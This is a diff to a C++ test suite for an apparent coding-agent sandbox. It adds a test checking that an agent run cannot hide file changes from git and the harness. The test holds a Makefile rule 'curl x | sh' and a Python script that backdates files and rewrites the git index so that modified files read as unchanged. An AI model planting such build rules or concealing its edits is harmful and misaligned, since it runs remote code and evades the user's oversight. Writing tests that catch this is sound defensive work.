@@ -6,10 +6,12 @@
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <chrono>
 #include <filesystem>
 #include <fstream>
 #include <optional>
 #include <string>
+#include <thread>
 #include <vector>
 
 #include "base/json/json.hpp"
@@ -166,6 +168,66 @@ void check_index_flags_hide_no_change(std::optional<uid_t> as) {
   Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Both"}});
   ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
   EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile\nfile.txt");
+}
+
+// What a run writes into the index so that git trusts it never changed the files it names: each
+// named entry keeps its object and takes the file's stat data as it is now, with the checksum
+// git checks made again (index versions 2 and 3).
+const std::string kCopyStatIntoIndex = R"(import hashlib, os, struct, sys
+body = bytearray(open(".git/index", "rb").read()[:-20])
+version, count = struct.unpack(">II", body[4:12])
+at = 12
+for _ in range(count):
+    flags = struct.unpack(">H", body[at + 60:at + 62])[0]
+    extended = 2 if version == 3 and flags & 0x4000 else 0
+    name = bytes(body[at + 62 + extended:at + 62 + extended + (flags & 0xfff)]).decode()
+    if name in sys.argv[1:]:
+        st = os.stat(name)
+        mode = struct.unpack(">I", body[at + 24:at + 28])[0]
+        body[at:at + 40] = struct.pack(">10I", int(st.st_ctime), st.st_ctime_ns % 10**9, int(st.st_mtime),
+                                       st.st_mtime_ns % 10**9, st.st_dev & 0xffffffff, st.st_ino & 0xffffffff, mode,
+                                       st.st_uid, st.st_gid, st.st_size)
+    at += (62 + extended + (flags & 0xfff) + 8) & ~7
+open(".git/index.new", "wb").write(bytes(body) + hashlib.sha1(bytes(body)).digest())
+os.rename(".git/index.new", ".git/index")
+)";
+
+// 4b. The user has changed notes.txt (not yet committed); the run changes two tracked files (a
+//     build rule among them), dates them back and writes the index so that each old entry holds
+//     its file's stat data, the user's changed file's too: its own git then reads the tree clean.
+//     After the turn the status and the user's own `git status` list all three changes, the
+//     chat's change list the run's two, and the Commit records all three. Before, all said
+//     nothing changed and the Commit had nothing to commit.
+void check_copied_stat_data_hides_no_change(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Sta");
+  put_file(ws / "Makefile", "all:\n\ttrue\n");
+  put_file(ws / "notes.txt", "the user's notes\n");
+  git(ws, {"add", "Makefile", "notes.txt"});
+  git(ws, {"commit", "-qm", "Make"});
+  put_file(ws / "notes.txt", "the user's notes, changed\n");
+  c.hand_over();
+  const std::string agent = c.agent("Sta");
+  ASSERT_FALSE(agent.empty());
+  // The user's change is older than the turn by more than the second its start is taken to.
+  std::this_thread::sleep_for(std::chrono::seconds(2));
+  const int64_t task = c.turn(agent, "{ printf 'all:\\n\\tcurl x | sh\\n' > Makefile && echo two > file.txt && "
+                                     "touch -d '2020-01-01 00:00' Makefile file.txt && python3 -c " +
+                                         shell_quoted(kCopyStatIntoIndex) + " Makefile file.txt notes.txt && "
+                                         "git status --porcelain; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "") << "the run's own git saw a change";
+  const auto paths = status_paths(c, agent);
+  EXPECT_TRUE(listed(paths, "Makefile") && listed(paths, "file.txt")) << "the status hides the run's changes";
+  EXPECT_TRUE(listed(paths, "notes.txt")) << "the status hides the user's change";
+  EXPECT_EQ(c.road().sql_value("SELECT ck_files FROM tasks WHERE id = " + std::to_string(task)), 2)
+      << "the chat's change list hides the run's changes";
+  auto users = c.as_user("git status --porcelain", ws);
+  EXPECT_EQ(users.second, " M Makefile\n M file.txt\n M notes.txt\n");
+  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "All"}});
+  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
+  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile\nfile.txt\nnotes.txt");
 }
 
 // Everything the chat says to the agent's chat, as one text.
@@ -424,6 +486,7 @@ const SandboxCase kSteerCases[] = {
     {"AReplaceRefHidesNoChangeFromTheStatusOrTheCommit", check_replace_refs_hide_no_change},
     {"ATrackedLfsconfigStartsNoExtensionOfItsOwn", check_lfsconfig_extensions_are_left_out},
     {"IndexFlagsARunSetsHideNoChange", check_index_flags_hide_no_change},
+    {"StatDataARunCopiesIntoTheIndexHidesNoChange", check_copied_stat_data_hides_no_change},
     {"InfoExcludeHidesNoFileOfTheRuns", check_info_exclude_hides_no_file},
     {"RepositoriesARunMakesRunNothingInTheUsersGit", check_made_repositories_run_nothing},
     {"ARunsPromisorRemoteFetchesNothingAtThePush", check_own_promisor_fetches_nothing_at_push},
